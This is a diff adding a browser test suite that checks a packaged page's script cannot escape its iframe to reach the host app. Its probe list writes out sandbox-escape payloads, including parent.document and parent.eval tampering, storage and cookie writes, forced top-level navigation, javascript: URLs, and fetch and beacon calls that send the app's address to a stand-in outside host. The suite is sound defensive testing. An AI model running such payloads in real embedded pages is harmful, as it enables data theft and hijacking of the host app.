@@ -1,0 +1,120 @@
+import { readFileSync } from 'node:fs';
+import type { Frame } from 'playwright-core';
+import { describe, expect, it } from 'vitest';
+import { openApp, useAppSession, waitForPaint } from './support';
+
+const session = useAppSession();
+
+const SPECS = '/custompage_1727066852_a573928a3f';
+const SPECS_PAGE = `downloaded_assets${SPECS}/index.html`;
+const HOSTILE_PAGE = readFileSync(new URL('./fixtures/hostile_page.html', import.meta.url), 'utf8');
+// The browser's own lines about what it refused.
+const REFUSALS =
+  /Unsafe attempt|sandbox|Content Security Policy|Refused to|Blocked a frame|SecurityError|Failed to load resource|access the 'top'/;
+
+/** Escape attempts of a packaged page's script, as the page runs them (`OUTSIDE` is another host). */
+const PROBES: readonly (readonly [string, string])[] = [
+  ['parent.document', `parent.document.body.innerHTML = '<h1>owned</h1>';`],
+  ['parent.eval', `parent.eval('document.body.dataset.owned = "owned"');`],
+  ['the app’s preferences through parent', `parent.localStorage.setItem('CapacitorStorage.owned', 'owned');`],
+  [
+    'storage and cookies of its own origin',
+    `try { localStorage.setItem('CapacitorStorage.owned', 'owned'); } finally { document.cookie = 'owned=owned; path=/'; }`,
+  ],
+  ['top.location read and sent out', `fetch(OUTSIDE + '?' + top.location.href);`],
+  [
+    'requests to an outside host',
+    `fetch(OUTSIDE + 'fetch', { mode: 'no-cors' }).catch(() => undefined);
+     navigator.sendBeacon(OUTSIDE + 'beacon', 'owned');
+     new Image().src = OUTSIDE + 'pixel.png';`,
+  ],
+  ['parent.navigator.serviceWorker', `parent.navigator.serviceWorker.register('/owned.js');`],
+  ['parent.Capacitor', `parent.Capacitor.Plugins.Preferences.set({ key: 'owned', value: 'owned' });`],
+  ['top.location =', `top.location = OUTSIDE;`],
+  ['parent.location.href =', `parent.location.href = OUTSIDE;`],
+  [
+    'a detached link with target _top clicked from script',
+    `const link = document.createElement('a'); link.href = OUTSIDE; link.target = '_top'; link.click();`,
+  ],
+  [
+    'form.submit() with target _top',
+    `const form = document.createElement('form'); form.action = OUTSIDE; form.target = '_top';
+     document.body.append(form); form.submit();`,
+  ],
+  ['parent.open', `parent.open(OUTSIDE);`],
+  [
+    'window.open of the app, to keep its opener',
+    `window.open(location.origin + '/#/about').opener.eval('1');`,
+  ],
+  [
+    'location.href = "javascript:…"',
+    `location.href = 'javascript:void(parent.document.body.dataset.owned = "owned")';`,
+  ],
+  ['top.location.hash', `top.location.hash = '#/about';`],
+  ['top.history.back()', `top.history.back();`],
+];
+
+/** Serves the hostile page in place of a packaged page, with the bridge and headers the build gives that page. */
+async function serveHostilePage(probe: string): Promise<void> {
+  await session.context.route(session.baseUrl + SPECS_PAGE, async (route) => {
+    const response = await route.fetch();
+    const shipped = await response.text();
+    const added = /<meta http-equiv="Content-Security-Policy"[^>]*>\s*<script>[\s\S]*?<\/script>/.exec(
+      shipped,
+    );
+    if (!added) throw new Error('The packaged page carries no link bridge');
+    const body = HOSTILE_PAGE.replace('<head>', () => `<head>\n${added[0]}`).replace(
+      '/* PROBE */',
+      () => probe,
+    );
+    await route.fulfill({ response, body });
+  });
+}
+/** What a page must never change: the app's address, history, document, storage, cookies and workers. */
+function appState() {
+  return session.page.evaluate(async () => ({
+    url: location.href,
+    historyLength: history.length,
+    title: document.title,
+    body: document.body.innerHTML,
+    dataset: { ...document.body.dataset },
+    localStorage: Object.entries(localStorage).sort(),
+    sessionStorage: Object.entries(sessionStorage).sort(),
+    cookie: document.cookie,
+    workers: (await navigator.serviceWorker.getRegistrations()).length,
+  }));
+}
+
+async function hostileFrame(): Promise<Frame> {
+  const handle = await session.page.locator('[data-navigator] > [data-current] iframe').elementHandle();
+  const frame = await handle?.contentFrame();
+  if (!frame) throw new Error('No page frame');
+  return frame;
+}
+
+describe('a packaged page’s script cannot reach or move the app', () => {
+  it.each(PROBES)(
+    '%s: while parsing and after load, the app is unchanged and nothing left',
+    async (_name, probe) => {
+      session.expectError(REFUSALS);
+      await serveHostilePage(probe);
+      await openApp(session, { route: SPECS });
+      const frame = await hostileFrame();
+      await frame.getByRole('heading', { name: 'Hostile page' }).waitFor();
+      await waitForPaint(session.page);
+      const before = await appState();
+      expect(before.url.endsWith(`#${SPECS}`)).toBe(true);
+      expect(before.body).not.toContain('owned');
+      expect(JSON.stringify(before.localStorage) + before.cookie).not.toContain('owned');
+
+      await frame.evaluate(() => (window as unknown as { attempt(): void }).attempt());
+      // The attempt's closing in-page link reached the app, so everything the probe started came before it.
+      await expect.poll(() => frame.url()).toMatch(/#attempt-1$/);
+      await waitForPaint(session.page);
+      expect(await appState()).toEqual(before);
+      expect(await session.page.locator('[data-navigator] > *').count()).toBe(2);
+      expect(await frame.getByRole('heading', { name: 'Hostile page' }).count()).toBe(1);
+      expect(session.blockedRequests).toEqual([]);
+    },
+  );
+});
